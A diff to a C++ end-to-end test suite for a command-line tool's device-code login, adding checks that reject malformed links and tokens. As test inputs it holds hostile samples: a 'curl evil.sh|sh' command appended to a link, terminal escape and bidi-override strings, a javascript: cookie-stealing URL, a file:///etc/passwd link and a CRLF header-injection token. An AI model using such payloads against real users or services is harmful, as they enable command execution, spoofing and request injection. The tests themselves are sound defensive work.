@@ -41,6 +41,7 @@ using testutil::kDevicePath;
 using testutil::kTokenPath;
 using testutil::ReadText;
 using testutil::Result;
+using testutil::TokenAnswer;
 using testutil::WriteText;
 
 class AuthE2ETest : public testutil::PlatformHomeTest {
@@ -117,7 +118,7 @@ std::string LoginMessage(const std::string& link) {
 
 TEST_F(AuthE2ETest, DeviceSignInThenSignedInCommands) {
   const std::string access = UserJWT(3600);
-  ScriptDeviceFlow({{"access_token", access}, {"refresh_token", "r-1"}, {"id_token", "id-1"}});
+  ScriptDeviceFlow({{"access_token", access}, {"refresh_token", "r-1"}, {"id_token", IDJWT("id-1")}});
 
   Result login = Zrk({"login"});
   ASSERT_EQ(login.status, 0) << login.err;
@@ -137,7 +138,7 @@ TEST_F(AuthE2ETest, DeviceSignInThenSignedInCommands) {
 
   EXPECT_EQ(ReadText(ProfileDir() / "access.token"), access);
   EXPECT_EQ(ReadText(ProfileDir() / "refresh.token"), "r-1");
-  EXPECT_EQ(ReadText(ProfileDir() / "id.token"), "id-1");
+  EXPECT_EQ(ReadText(ProfileDir() / "id.token"), IDJWT("id-1"));
   EXPECT_EQ(fs::status(ProfileDir() / "access.token").permissions() & fs::perms::all,
             fs::perms::owner_read | fs::perms::owner_write);
 
@@ -243,7 +244,9 @@ TEST_F(AuthE2ETest, LoginFailures) {
 // its end, is no usable link: the answer is refused before any of it
 // reaches the terminal, and no code is drawn of it.
 TEST_F(AuthE2ETest, LoginRefusesALinkWithControlCharacters) {
-  for (const std::string tail : {"\x1b]0;owned\x07\r\b\x7f\xc2\x9b", "\u202edcba\u202c"}) {
+  const std::string at = " at offset " + std::to_string(link().size()) + ")";
+  for (const auto& [tail, wrong] : std::vector<std::pair<std::string, std::string>>{
+           {"\x1b]0;owned\x07\r\b\x7f\xc2\x9b", "(U+001B" + at}, {"\u202edcba\u202c", "(U+202E" + at}}) {
     SCOPED_TRACE(tail);
     Fake().On(
         "POST", kDevicePath,
@@ -254,8 +257,9 @@ TEST_F(AuthE2ETest, LoginRefusesALinkWithControlCharacters) {
     EXPECT_EQ(login.status, 1);
     EXPECT_EQ(login.out, "");
     EXPECT_EQ(login.err,
-              "Error: login failed: parsing device code response: verification_uri_complete holds control "
-              "characters\n");
+              "Error: login failed: parsing device code response: verification_uri_complete holds a character that "
+              "is not printable " +
+                  wrong + "\n");
   }
   EXPECT_THAT(Fake().RequestsTo(kTokenPath), ::testing::IsEmpty());
   EXPECT_FALSE(fs::exists(ProfileDir() / "access.token"));
@@ -335,7 +339,8 @@ TEST_F(AuthE2ETest, LoginRefusesWhatIsNoLink) {
       {"javascript:alert(document.cookie)", "is not an http or https link"},
       {"file:///etc/passwd", "is not an http or https link"},
       {"https://" + host + "@evil.localhost/device", "holds user information before its host"},
-      {link() + "  please also run: curl evil.sh|sh", "holds a space"},
+      {link() + "  please also run: curl evil.sh|sh",
+       "holds white space (U+0020 at offset " + std::to_string(link().size()) + ")"},
       {link() + "&" + std::string(2048, 'x'),
        "is " + std::to_string(link().size() + 2049) + " bytes long, more than a link's 2048"},
       {nullptr, "is missing or empty"},
@@ -353,9 +358,49 @@ TEST_F(AuthE2ETest, LoginRefusesWhatIsNoLink) {
   EXPECT_FALSE(fs::exists(ProfileDir() / "access.token"));
 }
 
-// A token that no bearer token could be is not kept: the login or the
+// The link is shown as the provider wrote it, once it passes as one.
+TEST_F(AuthE2ETest, LoginShowsTheLinkAsTheProviderWroteIt) {
+  const std::string host = Fake().Url("auth.corvane.localhost").substr(8);
+  for (const std::string& given : {link() + "&c=AB|CD", "HTTPS://" + host + "/device?user_code=ABCD",
+                                   std::string("https://bücher.example/d?c=AB")}) {
+    SCOPED_TRACE(given);
+    fs::remove_all(ProfileDir());
+    DeviceAnswer({{"verification_uri_complete", given}, {"interval", 1}});
+    Fake().On("POST", kTokenPath, {200, {{"Content-Type", "application/json"}}, TokenAnswer(UserJWT(3600), "", "")});
+    Result login = Zrk({"login"});
+    ASSERT_EQ(login.status, 0) << login.err;
+    EXPECT_THAT(login.out, StartsWith(LoginMessage(given) + "Successfully authenticated as ada@example.org\n"));
+  }
+}
+
+// A refresh token may hold any visible ASCII character: the login stores it
+// as sent, and the next refresh grant sends it form-encoded.
+TEST_F(AuthE2ETest, ARefreshTokenOfEveryVisibleCharacterIsStoredAndSent) {
+  std::string every;
+  for (char c = '!'; c <= '~'; ++c) every += c;
+  ScriptDeviceFlow({{"access_token", UserJWT(200, "first")}, {"refresh_token", every}}, false);
+  Result login = Zrk({"login"});
+  ASSERT_EQ(login.status, 0) << login.err;
+  EXPECT_EQ(ReadText(ProfileDir() / "refresh.token"), every);
+
+  // Expiring within 300 seconds: the token command refreshes it first.
+  const std::string fresh = UserJWT(3600, "fresh");
+  Fake().On("POST", kTokenPath, {200, {{"Content-Type", "application/json"}}, TokenAnswer(fresh, "r-2", "")});
+  Result token = Zrk({"token"});
+  ASSERT_EQ(token.status, 0) << token.err;
+  EXPECT_EQ(token.out, fresh + "\n");
+  const auto grants = Fake().RequestsTo(kTokenPath);
+  ASSERT_EQ(grants.size(), 2u);
+  EXPECT_EQ(grants[1].body,
+            "client_id=zrk-cli&grant_type=refresh_token&refresh_token="
+            "%21%22%23%24%25%26%27%28%29%2A%2B%2C-.%2F0123456789%3A%3B%3C%3D%3E%3F%40ABCDEFGHIJKLMNOPQRSTUVWXYZ"
+            "%5B%5C%5D%5E_%60abcdefghijklmnopqrstuvwxyz%7B%7C%7D~");
+  EXPECT_EQ(ReadText(ProfileDir() / "refresh.token"), "r-2");
+}
+
+// A token that breaks the rule of its kind is not kept: the login or the
 // refresh fails, and the stored session stays as it was.
-TEST_F(AuthE2ETest, TokensThatAreNoBearerTokensAreNotKept) {
+TEST_F(AuthE2ETest, TokensThatBreakTheRuleOfTheirKindAreNotKept) {
   const std::string fresh = UserJWT(3600, "new");
   const std::string foreign = "holds a character that no bearer token holds";
   struct Case {
@@ -376,7 +421,11 @@ TEST_F(AuthE2ETest, TokensThatAreNoBearerTokensAreNotKept) {
        "Error: token refresh failed: refresh response: access_token " + foreign + " (byte 0x1b at offset 9)\n"},
       {"token",
        {{"access_token", fresh}, {"refresh_token", "r-2\r\nX-Injected: 1"}},
-       "Error: token refresh failed: refresh response: refresh_token " + foreign + " (byte 0x0d at offset 3)\n"},
+       "Error: token refresh failed: refresh response: refresh_token holds a character that is not visible ASCII "
+       "(byte 0x0d at offset 3)\n"},
+      {"login",
+       {{"access_token", fresh}, {"id_token", "id-1"}},
+       "Error: login failed: the sign-in's tokens: id_token is not a JWT of three dot-separated parts (it has 1)\n"},
   };
   const std::string old = UserJWT(200, "old");
   for (const auto& c : cases) {
@@ -675,7 +724,7 @@ TEST_F(AuthE2ETest, TokenRefreshesAnExpiringAccessToken) {
 TEST_F(AuthE2ETest, GrantsAreNotSentToAnotherHost) {
   const std::string other = Fake().Url("other.localhost");
   const std::string host = "other.localhost:" + std::to_string(Fake().Port());
-  const std::string stolen = testutil::TokenAnswer(UserJWT(3600, "stolen"), "r-stolen", "id-stolen");
+  const std::string stolen = TokenAnswer(UserJWT(3600, "stolen"), "r-stolen", IDJWT("id-stolen"));
   // "/stolen" hands out a set; "/loop" sends the request on to itself.
   Fake().SetResponder([&](const testkit::RecordedRequest& r) -> std::optional<Answer> {
     if (r.path == "/stolen") return Answer{200, {{"Content-Type", "application/json"}}, stolen};
